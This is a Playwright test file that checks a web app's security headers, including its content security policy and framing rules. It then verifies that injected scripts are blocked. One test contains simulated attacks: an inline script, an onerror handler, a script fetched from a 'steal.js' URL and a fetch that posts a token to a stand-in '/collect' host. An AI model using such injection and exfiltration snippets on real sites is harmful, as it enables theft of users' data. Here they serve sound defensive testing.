import { expect, moscow, seedLaterStart, test, waitForStartup } from './fixtures';

test.describe('the page policy and headers', () => {
  test('every page of the build carries the policy, no inline script, and the framing rules', async ({
    request,
    stand,
  }) => {
    for (const path of ['/', '/company/demo-company-01', '/oauth-redirect.html', '/oauth-redirect.js']) {
      const answer = await request.get(`${stand.appUrl}${path}`);
      const headers = answer.headers();
      expect(headers['content-security-policy']).toMatch(/^default-src 'self'; script-src 'self';/);
      expect(headers['content-security-policy']).toMatch(/frame-ancestors 'self'$/);
      expect(headers['x-frame-options']).toBe('SAMEORIGIN');
      expect(headers['x-content-type-options']).toBe('nosniff');
      if (!path.endsWith('.html') && path !== '/' && !path.startsWith('/company')) continue;
      const html = await answer.text();
      expect(html).toContain('<meta http-equiv="Content-Security-Policy"');
      // Every script of a page is a file of the app's own.
      expect(
        [...html.matchAll(/<script\b([^>]*)>/g)].every(([, attributes]) => /\bsrc=/.test(attributes)),
      ).toBe(true);
    }
  });

  test.describe('what a script slipped into the page cannot do', () => {
    test.use({ allowedConsoleError: /Content Security Policy|Refused to/ });

    test('run inline, run a text as code or send data to another host', async ({ page, stand }) => {
      await seedLaterStart(page, moscow);
      await page.goto(stand.appUrl);
      await waitForStartup(page);
      const violations: string[] = [];
      await page.exposeFunction('reportViolation', (directive: string) => violations.push(directive));
      const outcome = await page.evaluate(async () => {
        document.addEventListener('securitypolicyviolation', (event) =>
          (window as unknown as { reportViolation: (d: string) => void }).reportViolation(
            event.effectiveDirective,
          ),
        );
        const state = window as unknown as Record<string, unknown>;
        const inline = document.createElement('script');
        inline.textContent = 'window.inlineRan = true';
        document.head.appendChild(inline);
        // A text run as code later, by the page itself (the test's own evaluation is exempt).
        setTimeout('window.textRan = true', 0);
        const foreign = document.createElement('script');
        foreign.src = 'http://127.0.0.2:9/steal.js';
        document.head.appendChild(foreign);
        let sent = true;
        try {
          await fetch('http://127.0.0.2:9/collect', { method: 'POST', body: 'token' });
        } catch {
          sent = false;
        }
        const handler = document.createElement('img');
        handler.setAttribute('src', 'data:,');
        handler.setAttribute('onerror', 'window.handlerRan = true');
        document.body.appendChild(handler);
        await new Promise((resolve) => setTimeout(resolve, 300));
        return { inline: !!state.inlineRan, text: !!state.textRan, sent, handler: !!state.handlerRan };
      });
      expect(outcome).toEqual({ inline: false, text: false, sent: false, handler: false });
      await expect
        .poll(() => [...new Set(violations)].sort())
        .toEqual(expect.arrayContaining(['connect-src', 'script-src', 'script-src-attr', 'script-src-elem']));
    });

    test('frame the app in another site', async ({ browser, stand }) => {
      // A page of its own, without the test's start-up scripts, which the refused frame would also run.
      const context = await browser.newContext();
      const page = await context.newPage();
      const demo = new URL(stand.demoUrl);
      await page.route(`${demo.origin}/framing-test`, (route) =>
        route.fulfill({ contentType: 'text/html', body: `<iframe src="${stand.appUrl}/"></iframe>` }),
      );
      await page.goto(`${demo.origin}/framing-test`);
      // The frame has ended its navigation: the app's page, or the browser's page for a refused frame.
      const frame = await (await page.locator('iframe').elementHandle())?.contentFrame();
      await frame?.waitForLoadState('load');
      expect(await frame?.evaluate(() => !!document.getElementById('root')).catch(() => false)).toBe(false);
      await context.close();
    });
  });
});
